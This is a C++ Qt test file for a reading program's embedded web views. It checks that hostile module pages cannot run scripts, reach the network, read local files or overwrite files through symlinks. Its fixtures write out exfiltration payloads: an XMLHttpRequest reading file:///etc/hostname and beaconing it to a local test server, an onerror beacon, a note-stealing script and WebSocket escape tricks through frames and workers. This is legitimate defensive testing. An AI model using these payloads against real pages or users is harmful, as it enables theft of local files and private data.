// What the pages of the program's views may do, tried as a hostile module
// author would: a dictionary entry, a library book page, a module's front
// page, a page of the user's and the personal library's index, each laden
// with scripts, an onerror handler, outside images, style sheets, frames
// and a refresh aimed at a small server on the loopback address. None of
// them reaches the server or leaves a trace of a script, while the page's
// own local image and style sheet still load. The shipped pages of the
// "Script" menu keep their scripts but read nothing outside their folder,
// and the base-64 tool still encodes its image.

#include "windows/reference/reference_test.h"
#include "windows/reference/serveur_local.h"

#include "desktop/restauration.h"
#include "library/catalogue_livres.h"
#include "library/ui/fenbook.h"
#include "modules/compilateur.h"
#include "runtime/messages.h"
#include "tools/fichiers.h"
#include "modules/filtre.h"
#include "windows/reading/core/poids.h"
#include "windows/reading/ligne.h"
#include "windows/reading/pagevue.h"
#include "windows/reference/fendictionnaire.h"
#include "windows/reference/fennavigation.h"
#include "windows/reference/fenwebimprimer.h"
#include "windows/reference/fenweb.h"
#include "windows/reference/pageslivrees.h"

#include <QImage>
#include <QSignalSpy>
#include <QWebSettings>
#include <QWebElement>
#include <QWebFrame>

namespace {

constexpr int LIVRE = 416;
constexpr int ACCUEIL = 27;

// A page that tries every way out it can think of: reading a local file
// and sending it away from a script, an onerror handler, a refresh, outside
// style sheets, images and frames. Its own image (300×200) and style sheet
// sit beside it.
QByteArray PageHostile(const ServeurLocal& serveur)
{
    const QByteArray hote = serveur.Adresse("").toString().toUtf8();
    return "<html><head><title>Hostile</title>\n"
           "<meta http-equiv=\"refresh\" content=\"0;url=" + hote + "/rafraichi\">\n"
           "<link rel=\"stylesheet\" href=\"" + hote + "/feuille.css\">\n"
           "<link rel=\"stylesheet\" href=\"locale.css\">\n"
           "<script>var x = new XMLHttpRequest(); x.open('GET', 'file:///etc/hostname', false); x.send();"
           "new Image().src = '" + hote + "/modleak?d=' + encodeURIComponent(x.responseText);"
           "document.title = 'pris';</script>\n"
           "</head><body><h3>Entr\xc3\xa9" "e</h3>\n"
           "<img src=\"x\" onerror=\"document.title = 'onerror'; new Image().src = '" + hote + "/onerror'\">\n"
           "<img id=\"locale\" src=\"locale.png\">\n<div id=\"marque\">marque</div>\n"
           "<img src=\"" + hote + "/image.png\">\n"
           "<iframe src=\"" + hote + "/cadre.html\"></iframe>\n"
           "<object data=\"" + hote + "/objet\"></object>\n"
           "<video src=\"" + hote + "/video\" autoplay></video>\n"
           "<p style=\"background: url(" + hote + "/fond.png)\">fin</p>\n"
           "</body></html>";
}

// The page's own image and style sheet, in `dossier`.
bool EcrireVoisins(const QString& dossier)
{
    QImage image(300, 200, QImage::Format_RGB32);
    image.fill(Qt::blue);
    return QDir().mkpath(dossier) && image.save(dossier + "/locale.png")
        && Ecrire(dossier + "/locale.css", "#marque { width: 123px; }");
}

// A module compiled from a source folder of one page beside the front
// page, as an author would with vmdev compile.
void Compiler(int type, const QString& conteneur, const QString& entree, const QByteArray& page)
{
    const QString source = resDir + "/source" + QString::number(type);
    QVERIFY(Ecrire(source + "/index.html", page));
    QVERIFY(Ecrire(source + "/" + entree, page));
    QStringList fichiers;
    outils::ListeFichiersCompilation(source, fichiers);
    QCOMPARE(outils::Compilation(type, false, conteneur, source, fichiers), 0);
}

// Waits for the page of `fenetre` to be loaded, and a little more for
// whatever it might still try.
bool Charge(FenLecture* fenetre)
{
    if (!fenetre || !fenetre->Vue())
        return false;
    QSignalSpy fin(fenetre->Vue(), &QWebView::loadFinished);
    const bool charge = fin.wait(10000);
    QTest::qWait(800);
    return charge;
}

} // namespace

class TestPageVue : public QObject
{
    Q_OBJECT
private slots:
    void initTestCase();
    void pagesHostiles_data();
    void pagesHostiles();
    void pageLivreeScripts();
    void pageLivreeDossier();
    void copieRefusee();
    void enregistrementsHTML_data();
    void enregistrementsHTML();
    void base64();
    void dossierDeLaPage();
    void pagesComposees();
    void websockets_data();
    void websockets();
    void pagesLourdes_data();
    void pagesLourdes();

private:
    ServeurLocal serveur;
};

void TestPageVue::initTestCase()
{
    QVERIFY(serveur.Demarrer());
}

void TestPageVue::pagesHostiles_data()
{
    QTest::addColumn<QString>("fenetre");
    for (const char* f : {"entrée de dictionnaire", "page de livre", "page d'accueil de commentaire",
                          "page HTML de l'utilisateur", "bibliothèque personnelle"})
        QTest::newRow(f) << QString::fromUtf8(f);
}

void TestPageVue::pagesHostiles()
{
    QFETCH(QString, fenetre);
    EnvironnementReference env;
    serveur.demandes.clear();
    const QByteArray hostile = PageHostile(serveur);
    QTemporaryDir utilisateur;
    FenLecture* f = nullptr;
    QString dossierPage;
    if (fenetre == QString::fromUtf8("entrée de dictionnaire")) {
        Compiler(3, data::NomFichierDictionnaire(DIC), "A/ABBA.html", hostile);
        f = OuvrirFenDictionnaire(DIC, "A", "ABBA");
    } else if (fenetre == "page de livre") {
        QDir().mkpath(resDir + "/livres");
        Compiler(4, data::NomFichierBook(LIVRE), "001.html", hostile);
        f = OuvrirFenBook(LIVRE, 1);
    } else if (fenetre == "page d'accueil de commentaire") {
        QVERIFY(Ecrire(data::NomFichierCommentaire(ACCUEIL), Conteneur({{"index.html", hostile}}, "commentary")));
        f = OuvrirIndexCommentaire(ACCUEIL);
    } else if (fenetre == QString::fromUtf8("page HTML de l'utilisateur")) {
        dossierPage = utilisateur.path();
        QVERIFY(EcrireVoisins(dossierPage));
        QVERIFY(Ecrire(dossierPage + "/page.html", hostile));
        f = OuvrirNavigation(dossierPage + "/page.html");
    } else {
        dossierPage = vm3Dir + "/bibliotheque";
        QVERIFY(EcrireVoisins(dossierPage));
        QVERIFY(Ecrire(dossierPage + "/index.html", hostile));
        env.principale->Actions("Bibliotheque").first()->trigger();
        f = env.FenetreSeule<FenNavigation>();
    }
    QVERIFY(f);
    QVERIFY(Charge(f));

    // Nothing reached the server, no script left a trace, the refresh
    // left the page where it was.
    QVERIFY2(serveur.demandes.isEmpty(), serveur.demandes.join(' ').constData());
    const QString titre = f->Vue()->title();
    QVERIFY2(titre != "pris" && titre != "onerror", qPrintable(titre));
    QCOMPARE(f->Vue()->url().scheme(), QString("file"));
    QVERIFY(!f->Vue()->page()->settings()->testAttribute(QWebSettings::JavascriptEnabled));

    // What lies beside a user's page still loads.
    if (!dossierPage.isEmpty()) {
        QWebFrame* cadre = f->Vue()->page()->mainFrame();
        // Far larger than the mark of an image that did not load.
        const QSize image = cadre->findFirstElement("#locale").geometry().size();
        QVERIFY2(qAbs(image.width() - 300) <= 1 && qAbs(image.height() - 200) <= 1,
                 qPrintable(QStringLiteral("%1×%2").arg(image.width()).arg(image.height())));
        QCOMPARE(cadre->findFirstElement("#marque").geometry().width(), 123);
    }
}

void TestPageVue::pageLivreeScripts()
{
    // A shipped page of the "Script" menu, opened from its menu entry, runs
    // its script in its window (its sized copy is what the window shows).
    EnvironnementReference env;
    const QString source = QStringLiteral(BUNDLE_RES_DIR) + "/scripts/Horloge digitale.html";
    QVERIFY(Ecrire(resDir + "/scripts/Horloge digitale.html", Lire(source)));
    env.principale->Actions("HorlogeDigitale").first()->trigger();
    auto* f = env.FenetreSeule<FenWebImprimer>();
    QVERIFY(f);
    QCOMPARE(f->Page(), QString("scripts/Horloge digitale (taille).html"));
    QVERIFY(Charge(f));
    QVERIFY(f->Vue()->page()->settings()->testAttribute(QWebSettings::JavascriptEnabled));
    QCOMPARE(f->Vue()->page()->mainFrame()->evaluateJavaScript("typeof afficher").toString(), QString("function"));
}

void TestPageVue::pageLivreeDossier()
{
    // A shipped page reads what lies in its folder, nothing outside it,
    // and sends nothing out.
    EnvironnementReference env;
    serveur.demandes.clear();
    QVERIFY(Ecrire(resDir + "/scripts/couleurs.js", "var couleurs = 'lues';"));
    QVERIFY(Ecrire(vm3Dir + "/notes/GEN/001.html", "ma note"));
    const QByteArray hote = serveur.Adresse("").toString().toUtf8();
    QVERIFY(Ecrire(resDir + "/scripts/Horloge digitale.html",
                   "<html><head><title>Horloge</title><script src=\"couleurs.js\"></script>"
                   "<script src=\"../vm3/notes/GEN/001.html\"></script>"
                   "<script>function lire(chemin) { try { var x = new XMLHttpRequest(); x.open('GET', chemin, false);"
                   " x.send(); return x.responseText; } catch (e) { return 'refus'; } }\n"
                   "var note = lire('../vm3/notes/GEN/001.html'); var voisin = lire('couleurs.js');"
                   "new Image().src = '" + hote + "/fuite?d=' + note;</script></head><body></body></html>"));
    auto* f = pageslivrees::OuvrirPageLivree("scripts/Horloge digitale.html");
    QVERIFY(f);
    QVERIFY(Charge(f));
    QWebFrame* cadre = f->Vue()->page()->mainFrame();
    QCOMPARE(cadre->evaluateJavaScript("couleurs").toString(), QString("lues"));
    QCOMPARE(cadre->evaluateJavaScript("note").toString(), QString("refus"));
    QVERIFY(serveur.demandes.isEmpty());
}

void TestPageVue::copieRefusee()
{
    // A link at the name of a sized copy would have the copy overwrite a
    // file outside the resources folder: refused and said, naming the page,
    // and nothing opens, not even a record to bring a window back.
    EnvironnementReference env;
    QVERIFY(Ecrire(resDir + "/html/documentation.html", "<html><title>Documentation</title></html>"));
    QTemporaryDir dehors;
    const QString cible = dehors.path() + "/cible.txt";
    QVERIFY(Ecrire(cible, "à garder"));
    QVERIFY(QFile::link(cible, resDir + "/html/documentation (taille).html"));
    const int n = num_fenetre;
    env.principale->Actions("Documentation").first()->trigger();
    QTRY_COMPARE(env.messages,
                 QStringList{QString::fromUtf8("La page « documentation » ne peut pas être préparée : « html/"
                                               "documentation (taille).html » n'est pas un fichier ordinaire !")});
    QVERIFY(env.SousFenetres().isEmpty());
    QCOMPARE(num_fenetre, n);
    QVERIFY(!env.Existe(QString::number(n) + ".xml"));
    QCOMPARE(Lire(cible), QByteArray("à garder"));
    QVERIFY(QFileInfo(resDir + "/html/documentation (taille).html").isSymLink());
}

void TestPageVue::enregistrementsHTML_data()
{
    // A record may come with a shared desktop: only the pages of the
    // "Script" and "A propos" menus get their scripts back.
    QTest::addColumn<QByteArray>("fichier");
    QTest::addColumn<bool>("scripts");
    QTest::newRow("copie d'une page du menu") << QByteArray("scripts/Horloge digitale (taille).html") << true;
    QTest::newRow("page montrée telle quelle") << QByteArray("scripts/Villes et villages d'Alsace.html") << true;
    QTest::newRow("documentation") << QByteArray("html/documentation (taille).html") << true;
    QTest::newRow("page du dossier sans copie") << QByteArray("scripts/Horloge digitale.html") << false;
    QTest::newRow("autre page du dossier") << QByteArray("scripts/autre.html") << false;
    QTest::newRow("page de resDir") << QByteArray("7.html") << false;
}

void TestPageVue::enregistrementsHTML()
{
    QFETCH(QByteArray, fichier);
    QFETCH(bool, scripts);
    EnvironnementReference env;
    QVERIFY(Ecrire(resDir + "/" + QString::fromUtf8(fichier),
                   "<html><head><title>Avant</title><script>document.title = 'Script';</script></head></html>"));
    bureau::AfficherFichier("<fenetre>html</fenetre>\n<fichier>" + fichier + "</fichier>\n");
    auto* f = env.FenetreSeule<FenWebImprimer>();
    QVERIFY(f);
    QVERIFY(Charge(f));
    QCOMPARE(f->Vue()->title(), QString(scripts ? "Script" : "Avant"));
}

void TestPageVue::base64()
{
    // The tool's script draws the chosen image and reads it back: it still
    // does, in the window the program opens for it.
    EnvironnementReference env;
    QTemporaryDir images;
    const QString image = images.path() + "/point.png";
    QImage pixel(2, 2, QImage::Format_RGB32);
    pixel.fill(Qt::red);
    QVERIFY(pixel.save(image));
    auto* f = OuvrirBase64(image);
    QVERIFY(f);
    QTRY_VERIFY(f->Vue()->page()->mainFrame()->evaluateJavaScript("document.textarea.base64.value").toString().startsWith(
        "<img src=\"data:image/png;base64,"));
}

void TestPageVue::dossierDeLaPage()
{
    // A user's page outside the resources folder runs no script and reaches
    // no network: it loads what it names wherever it lies, in its folder,
    // through a link beside it or in another folder, frames too. A page
    // the program composed in the same window keeps to the resources
    // folder.
    EnvironnementReference env;
    QTemporaryDir page, autre;
    QVERIFY(EcrireVoisins(page.path()));
    QVERIFY(EcrireVoisins(autre.path()));
    QVERIFY(Ecrire(autre.path() + "/cadre.html", "<html><head><title>Autre</title></head><body>autre</body></html>"));
    QVERIFY(QFile::link(autre.path() + "/locale.png", page.path() + "/lien.png"));
    const QByteArray ailleurs = QUrl::fromLocalFile(autre.path()).toString().toUtf8();
    QVERIFY(Ecrire(page.path() + "/page.html",
                   "<html><head><title>Page</title></head><body>"
                   "<img id=\"propre\" src=\"locale.png\"><img id=\"lien\" src=\"lien.png\">"
                   "<img id=\"etrangere\" src=\"" + ailleurs + "/locale.png\">"
                   "<iframe id=\"cadre\" src=\"" + ailleurs + "/cadre.html\"></iframe></body></html>"));
    auto* f = OuvrirNavigation(page.path() + "/page.html");
    QVERIFY(Charge(f));
    QWebFrame* cadre = f->Vue()->page()->mainFrame();
    for (const char* id : {"#propre", "#lien", "#etrangere"})
        QCOMPARE(cadre->findFirstElement(id).geometry().size(), QSize(300, 200));
    QCOMPARE(cadre->childFrames().size(), 1);
    QTRY_VERIFY(cadre->childFrames().first()->toPlainText().contains("autre"));

    // A dictionary entry composed in the same window, naming a picture of
    // that folder (another one: a picture loaded already comes from the
    // engine's memory, without a request).
    QVERIFY(QFile::copy(autre.path() + "/locale.png", autre.path() + "/copie.png"));
    QVERIFY(Ecrire(data::NomFichierDictionnaire(DIC),
                   Conteneur({{"index.html", "<h2>Dictionnaire</h2>"},
                              {"A/ABBA.html", "<h3>Abba</h3><img id=\"etrangere\" src=\"" + ailleurs + "/copie.png\">"}})));
    f->Lien(QUrl::fromLocalFile(page.path() + "/d*DIC*A/ABBA.html"));
    QVERIFY(Charge(f));
    QTRY_VERIFY(f->Vue()->page()->mainFrame()->toPlainText().contains("Abba"));
    QVERIFY(f->Vue()->page()->mainFrame()->findFirstElement("#etrangere").geometry().width() < 300);
}

void TestPageVue::pagesComposees()
{
    // A composed page still takes its style sheet and the theme's image
    // from the resources folder; a shipped page its own folder's.
    EnvironnementReference env;
    auto* f = OuvrirFenDictionnaire(DIC, "A", "ABBA");
    QVERIFY(Charge(f));
    QWebFrame* cadre = f->Vue()->page()->mainFrame();
    QCOMPARE(cadre->findFirstElement("h3").styleProperty("color", QWebElement::ComputedStyle),
             QString("rgb(210, 105, 30)"));

    QVERIFY(EcrireVoisins(resDir + "/html"));
    QVERIFY(Ecrire(resDir + "/html/documentation.html",
                   "<html><head><title>Doc</title><link rel=\"stylesheet\" href=\"locale.css\"></head>"
                   "<body><img id=\"locale\" src=\"locale.png\"><div id=\"marque\">m</div></body></html>"));
    auto* doc = pageslivrees::OuvrirPageLivree("html/documentation.html", false);
    QVERIFY(Charge(doc));
    QWebFrame* page = doc->Vue()->page()->mainFrame();
    QCOMPARE(page->findFirstElement("#locale").geometry().size(), QSize(300, 200));
    QCOMPARE(page->findFirstElement("#marque").geometry().width(), 123);
}

void TestPageVue::websockets_data()
{
    // Every way a script of a page that runs its scripts but must reach
    // no network could open one, and the internet window, where it may.
    QTest::addColumn<QByteArray>("script");
    QTest::addColumn<bool>("internet");
    QTest::newRow("fenêtre") << QByteArray("new WebSocket(ADRESSE)") << false;
    QTest::newRow("cadre") << QByteArray("new (document.getElementById('vide').contentWindow.WebSocket)(ADRESSE)")
                           << false;
    QTest::newRow("cadre ajouté") << QByteArray("var c = document.createElement('iframe'); document.body.appendChild(c);"
                                                " new c.contentWindow.WebSocket(ADRESSE)")
                                  << false;
    QTest::newRow("cadre de données")
        << QByteArray("var c = document.createElement('iframe'); c.src = 'data:text/html,<script>new WebSocket(\"'"
                      " + ADRESSE + '\")</' + 'script>'; document.body.appendChild(c)")
        << false;
    QTest::newRow("worker") << QByteArray("new Worker(URL.createObjectURL(new Blob(['new WebSocket(\"' + ADRESSE + '\")'])))")
                            << false;
    QTest::newRow("fenêtre internet") << QByteArray("new WebSocket(ADRESSE)") << true;
}

void TestPageVue::websockets()
{
    QFETCH(QByteArray, script);
    QFETCH(bool, internet);
    EnvironnementReference env;
    Ecoute ecoute;
    QVERIFY(ecoute.isListening());
    const QByteArray page = "<html><head><title>Avant</title></head><body><iframe id=\"vide\"></iframe><script>"
                            "var ADRESSE = '" + ecoute.Adresse("ws", "/") + "'; try { " + script
        + "; } catch (e) {} document.title = 'Fait';</script></body></html>";
    FenLecture* f = nullptr;
    if (internet) {
        serveur.pages["/websocket.html"] = page;
        f = OuvrirWeb(serveur.Adresse("/websocket.html").toString());
    } else {
        // A page shown as the "Script" menu's pages are, its scripts on.
        QVERIFY(Ecrire(resDir + "/scripts/Horloge digitale.html", page));
        f = pageslivrees::OuvrirPageLivree("scripts/Horloge digitale.html");
    }
    QVERIFY(f);
    QTRY_COMPARE(f->windowTitle(), QString("Fait"));
    if (internet)
        QTRY_COMPARE(ecoute.connexions, 1);
    QTest::qWait(1500);
    QCOMPARE(ecoute.connexions, internet ? 1 : 0);
}

namespace {

QByteArray Profonde(int niveaux)
{
    return "<html><head><title>Profonde</title></head><body>" + QByteArray("<div>").repeated(niveaux)
        + "fond</body></html>";
}

} // namespace

void TestPageVue::pagesLourdes_data()
{
    // A page of the user's too deep or too heavy, through every window
    // that loads one, or a frame of it: not loaded, said on the window's
    // line; a page within the limits loads. `ouverture` names the way in,
    // `page` what the page holds, `ligne` what the line says (empty: the
    // page loads and the line says nothing).
    QTest::addColumn<QString>("ouverture");
    QTest::addColumn<QString>("page");
    QTest::addColumn<QString>("ligne");
    const QString profonde = QString::fromUtf8("Cette page n'a pas été chargée : ses éléments s'imbriquent sur plus de "
                                               "5\u202f000 niveaux, ce que le programme n'affiche pas.");
    const QString cadre = QString::fromUtf8("Un cadre de cette page n'a pas été chargé : ses éléments s'imbriquent sur "
                                            "plus de 5\u202f000 niveaux, ce que le programme n'affiche pas.");
    QTest::newRow("Ouvrir une page HTML") << "navigation" << "profonde" << profonde;
    QTest::newRow("bibliothèque personnelle") << "bibliotheque" << "profonde" << profonde;
    QTest::newRow("enregistrement navigation") << "enregistrement navigation" << "profonde" << profonde;
    QTest::newRow("enregistrement html") << "enregistrement html" << "profonde" << profonde;
    QTest::newRow("fenêtre internet") << "enregistrement web" << "profonde" << profonde;
    QTest::newRow("lien suivi en place") << "lien" << "profonde" << profonde;
    QTest::newRow("trop lourde") << "navigation" << "lourde"
                                 << QString::fromUtf8("Cette page n'a pas été chargée : elle dépasse 8 Mo, la taille que "
                                                      "le programme affiche au plus.");
    QTest::newRow("cadre profond") << "navigation" << "cadre" << cadre;
    QTest::newRow("cadre de données") << "navigation" << "données" << cadre;
    QTest::newRow("cadre écrit dans la page") << "navigation" << "srcdoc" << cadre;
    // Each frame written in the page is weighed by its own attribute: the
    // light one beside a deep one still shows.
    QTest::newRow("cadres écrits, un léger") << "navigation" << "srcdocs" << cadre;
    QTest::newRow("cadres trop lourds")
        << "navigation" << "cadres"
        << QString::fromUtf8("Un cadre de cette page n'a pas été chargé : avec la page, il dépasse 8 Mo, la taille que "
                             "le programme affiche au plus.");
    QTest::newRow("sous la limite") << "navigation" << "limite" << QString();
    // Within 8 MB and 5,000 levels, but laid out again and again: 100,000
    // <span> side by side kept the program busy for minutes.
    const QString elements = QString::fromUtf8("Cette page n'a pas été chargée : ses éléments sont trop nombreux pour "
                                               "que le programme les mette en page.");
    QTest::newRow("100 000 span") << "navigation" << "spans" << elements;
    QTest::newRow("100 000 span, bibliothèque") << "bibliotheque" << "spans" << elements;
    QTest::newRow("100 000 span, enregistrement") << "enregistrement navigation" << "spans" << elements;
    QTest::newRow("cadre de 100 000 span")
        << "navigation" << "cadre spans"
        << QString::fromUtf8("Un cadre de cette page n'a pas été chargé : avec la page, ses éléments sont trop nombreux "
                             "pour que le programme les mette en page.");
}

void TestPageVue::pagesLourdes()
{
    QFETCH(QString, ouverture);
    QFETCH(QString, page);
    QFETCH(QString, ligne);
    EnvironnementReference env;
    QTemporaryDir utilisateur;
    const QString dossier = ouverture == "bibliotheque" ? vm3Dir + "/bibliotheque"
                            : ouverture == "enregistrement html" ? resDir + "/html"
                                                                  : utilisateur.path();
    const QString nom = ouverture == "bibliotheque" ? "index.html" : "page.html";
    QByteArray contenu;
    const QByteArray spans = "<html><head><title>Profonde</title></head><body>"
        + QByteArray("<span>m</span> ").repeated(100000) + "fond</body></html>";
    if (page == "profonde") {
        contenu = Profonde(200000);
    } else if (page == "spans") {
        contenu = spans;
    } else if (page == "lourde") {
        // A comment: heavy, and nothing to lay out.
        contenu = "<html><head><title>Lourde</title></head><body><!--" + QByteArray(vue::PoidsPageMax, 'x')
            + "--></body></html>";
    } else if (page == "limite") {
        contenu = Profonde(data::ImbricationMax - 100);
    } else {
        QByteArray cadres;
        if (page == "cadre") {
            QVERIFY(Ecrire(dossier + "/profonde.html", Profonde(200000)));
            cadres = "<iframe src=\"profonde.html\"></iframe>";
        } else if (page == "cadre spans") {
            QVERIFY(Ecrire(dossier + "/spans.html", spans));
            cadres = "<iframe src=\"spans.html\"></iframe>";
        } else if (page == "données") {
            cadres = "<iframe src=\"data:text/html;base64," + Profonde(200000).toBase64() + "\"></iframe>";
        } else if (page == "srcdoc") {
            cadres = "<iframe srcdoc=\"" + Profonde(200000) + "\"></iframe>";
        } else if (page == "srcdocs") {
            // The deep one first: the light one comes when both are there.
            cadres = "<iframe srcdoc=\"" + Profonde(200000) + "\"></iframe><iframe srcdoc=\"<p>leger</p>\">"
                "</iframe>";
        } else {
            // Two frames of 4.5 MB each: the second tips the page over.
            const QByteArray lourd = "<html><body><!--" + QByteArray(4500 * 1024, 'x') + "--></body></html>";
            QVERIFY(Ecrire(dossier + "/a.html", lourd));
            QVERIFY(Ecrire(dossier + "/b.html", lourd));
            cadres = "<iframe src=\"a.html\"></iframe><iframe src=\"b.html\"></iframe>";
        }
        contenu = "<html><head><title>Cadres</title></head><body><p id=\"texte\">texte</p>" + cadres + "</body></html>";
    }
    const QString chemin = dossier + "/" + nom;
    QString suivie;
    if (ouverture == "lien") {
        // The user's page links to the deep one beside it.
        QVERIFY(Ecrire(dossier + "/profonde.html", contenu));
        QVERIFY(Ecrire(chemin, "<html><head><title>Sommaire</title></head><body><a id=\"lien\" href=\"profonde.html\">"
                               "suite</a></body></html>"));
    } else {
        QVERIFY(Ecrire(chemin, contenu));
    }

    FenLecture* f = nullptr;
    if (ouverture == "navigation" || ouverture == "lien") {
        f = OuvrirNavigation(chemin);
    } else if (ouverture == "bibliotheque") {
        env.principale->Actions("Bibliotheque").first()->trigger();
        f = env.FenetreSeule<FenNavigation>();
    } else {
        const QByteArray enregistrement =
            ouverture == "enregistrement navigation" ? "<fenetre>navigation</fenetre>\n<fichier>" + chemin.toUtf8() + "</fichier>\n"
            : ouverture == "enregistrement html"     ? QByteArray("<fenetre>html</fenetre>\n<fichier>html/page.html</fichier>\n")
                                                     : "<fenetre>web</fenetre>\n<url>" + QUrl::fromLocalFile(chemin).toEncoded() + "</url>\n";
        bureau::AfficherFichier(enregistrement);
        f = env.FenetreSeule<FenLecture>();
    }
    QVERIFY(f);
    if (ouverture == "lien") {
        QTRY_COMPARE(f->windowTitle(), QString("Sommaire"));
        f->Lien(QUrl::fromLocalFile(dossier + "/profonde.html"));
    }
    // Shown without what it refused, the line saying why (the engine alone
    // took minutes on the deep page; bench_ui_pages and bench_ui_elements
    // time such pages).
    if (!ligne.isEmpty())
        QTRY_COMPARE_WITH_TIMEOUT(f->Ligne()->Texte(), ligne, 30000);
    QWebFrame* cadre = f->Vue()->page()->mainFrame();
    if (page == "profonde" || page == "lourde" || page == "spans") {
        QTest::qWait(300);
        QVERIFY(!cadre->toPlainText().contains("fond"));
        QVERIFY(f->windowTitle() != "Profonde" && f->windowTitle() != "Lourde");
        // The window's page is not the refused one; a link followed in
        // place leaves the page it came from.
        if (ouverture == "lien")
            QCOMPARE(f->windowTitle(), QString("Sommaire"));
    } else if (page == "limite") {
        QTRY_COMPARE_WITH_TIMEOUT(f->windowTitle(), QString("Profonde"), 30000);
        QVERIFY(f->Ligne()->Texte().isEmpty());
    } else {
        // The page itself is shown, without the frame.
        QTRY_COMPARE(f->windowTitle(), QString("Cadres"));
        QVERIFY(cadre->toPlainText().contains("texte"));
        for (QWebFrame* enfant : cadre->childFrames())
            QVERIFY(!enfant->toPlainText().contains("fond"));
        // Of the two heavy frames, the first loads.
        const auto pleins = [cadre] {
            int n = 0;
            for (QWebFrame* enfant : cadre->childFrames())
                n += enfant->toHtml().size() > 4000 * 1024 ? 1 : 0;
            return n;
        };
        if (page == "srcdocs") {
            const auto leger = [cadre] {
                for (QWebFrame* enfant : cadre->childFrames()) {
                    if (enfant->toPlainText().contains("leger"))
                        return true;
                }
                return false;
            };
            QTRY_VERIFY_WITH_TIMEOUT(leger(), 30000);
        }
        if (page == "cadres") {
            QTRY_COMPARE_WITH_TIMEOUT(pleins(), 1, 30000);
            QTest::qWait(500);
            QCOMPARE(pleins(), 1);
        }
    }
}

QTEST_MAIN(TestPageVue)
#include "tst_pagevue.moc"
